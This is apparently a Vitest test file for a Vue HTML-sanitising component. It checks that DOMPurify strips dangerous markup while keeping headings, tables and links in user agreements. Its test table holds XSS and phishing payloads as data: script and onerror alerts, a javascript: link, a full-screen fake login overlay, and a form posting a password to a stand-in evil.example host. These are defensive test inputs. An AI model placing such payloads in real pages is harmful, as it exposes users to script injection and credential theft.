// @vitest-environment jsdom
// DOMPurify only sanitises in a real DOM: this file runs under jsdom, not happy-dom.
import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import SafeHtml from './SafeHtml.vue'
import { sanitizeHtml } from './sanitizeHtml'

/** The sanitised markup parsed back, to ask what survived. */
function parsed(html: string): HTMLElement {
  // sanitizeHtml returns a string, and the selectors below need elements, so the result is parsed
  // once more into a box that is never added to the page.
  const box = document.createElement('div')
  box.innerHTML = sanitizeHtml(html)
  return box
}

describe('server HTML is reduced to formatted text', () => {
  // Each row gives a name, the markup and a selector that must match nothing afterwards. Where the
  // selector names an attribute, the element itself may stay: a link loses its href and a div its
  // style, but their text can still be read.
  it.each<[string, string, string]>([
    ['a full-screen fixed overlay', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">请重新登录</div>', '[style]'],
    ['an absolutely placed block', '<p style="position:absolute;top:-500px">x</p>', '[style]'],
    ['a page-wide style element', '<style>body{display:none}</style><p>条款</p>', 'style'],
    ['a style hidden in an svg', '<svg><style>*{color:red}</style></svg>', 'svg, style'],
    ['a form posting elsewhere', '<form action="https://evil.example/steal"><input name="password"><button>登录</button></form>', 'form, input, button'],
    ['other fields', '<textarea>a</textarea><select><option>1</option></select>', 'textarea, select, option'],
    ['a script', '<script>alert(1)</script><p>x</p>', 'script'],
    ['an image with an error handler', '<img src="x" onerror="alert(1)">', '[onerror]'],
    ['a frame and plug-ins', '<iframe src="https://evil.example"></iframe><object data="x"></object><embed src="x">', 'iframe, object, embed'],
    ['a stylesheet link, a refresh and a base', '<link rel="stylesheet" href="//evil.example/a.css"><meta http-equiv="refresh" content="0;url=//evil.example"><base href="//evil.example/">', 'link, meta, base'],
    ["the app's own classes and ids", '<div class="page-frame overlay-mask" id="app">x</div>', '[class], [id]'],
    ['a script link', '<a href="javascript:alert(1)">点我</a>', 'a[href]'],
    ['data attributes', '<p data-route="pages/login/index">x</p>', '[data-route]'],
  ])('drops %s', (_, html, gone) => {
    const box = parsed(html)
    expect(box.querySelectorAll(gone)).toHaveLength(0)
    // The selector looks for known tags and attributes, while this searches the serialised result
    // and so also finds a remnant that ended up as text or in another attribute.
    expect(box.innerHTML).not.toMatch(/alert|evil\.example|display:none|position/)
  })

  it('keeps the text of what it drops, but not the code of a style or script', () => {
    // A dropped element leaves its text behind, so a reader loses the field but not the words.
    // Style and script are the exception, since their text is code and would show up as stray
    // words in the page.
    expect(parsed('<form><label>手机号</label><input></form>').textContent).toBe('手机号')
    expect(parsed('<style>p{color:red}</style><script>x()</script>正文').textContent).toBe('正文')
  })

  // The counterpart to the table above: tightening the rules too far would strip headings, tables
  // or the dir and colspan attributes from agreements, and this case would catch it.
  it('keeps the markup formatted text needs', () => {
    const html =
      '<h3>用户协议</h3><p dir="auto"><strong>粗</strong><em>斜</em><u>下</u><br>第二行</p>' +
      '<ul><li>一</li></ul><ol><li>二</li></ol><blockquote>引</blockquote>' +
      '<table><tbody><tr><th>项</th><td colspan="2">值</td></tr></tbody></table><img src="/static/app.png" alt="logo">'
    const box = parsed(html)
    for (const sel of ['h3', 'p[dir="auto"]', 'strong', 'em', 'u', 'br', 'ul li', 'ol li', 'blockquote', 'table th', 'td[colspan="2"]', 'img[alt="logo"]']) {
      // The selector doubles as the failure message, so a failing run names the element that went
      // missing.
      expect(box.querySelector(sel), sel).not.toBeNull()
    }
    expect(box.textContent).toContain('用户协议')
  })

  it('opens a link beside the app', () => {
    // The source has neither target nor rel; both are added while sanitising. With noopener the
    // opened page gets no handle on the app's window, and noreferrer keeps the app's address from
    // being sent along.
    const a = parsed('<a href="https://example.com/terms">条款</a>').querySelector('a')!
    expect(a.getAttribute('href')).toBe('https://example.com/terms')
    expect(a.getAttribute('target')).toBe('_blank')
    expect(a.getAttribute('rel')).toBe('noopener noreferrer')
  })

  // A value that is not a string gives an empty string, where plain conversion would print "null"
  // or "[object Object]".
  it.each([null, undefined, 42, {}])('shows nothing for %s', (v) => {
    expect(sanitizeHtml(v)).toBe('')
  })
})

describe('SafeHtml', () => {
  it('renders only the sanitised markup, inside its own block', () => {
    // The fixed block loses its style but keeps its words, which therefore appear as ordinary text
    // within the component's own root element.
    const w = mount(SafeHtml, { props: { html: '<p>正文</p><div style="position:fixed;inset:0">假登录</div><form><input></form>' } })
    expect(w.classes()).toContain('safe-html')
    expect(w.html()).not.toMatch(/position|<form|<input/)
    expect(w.find('p').text()).toBe('正文')
    expect(w.text()).toContain('假登录')
  })
})
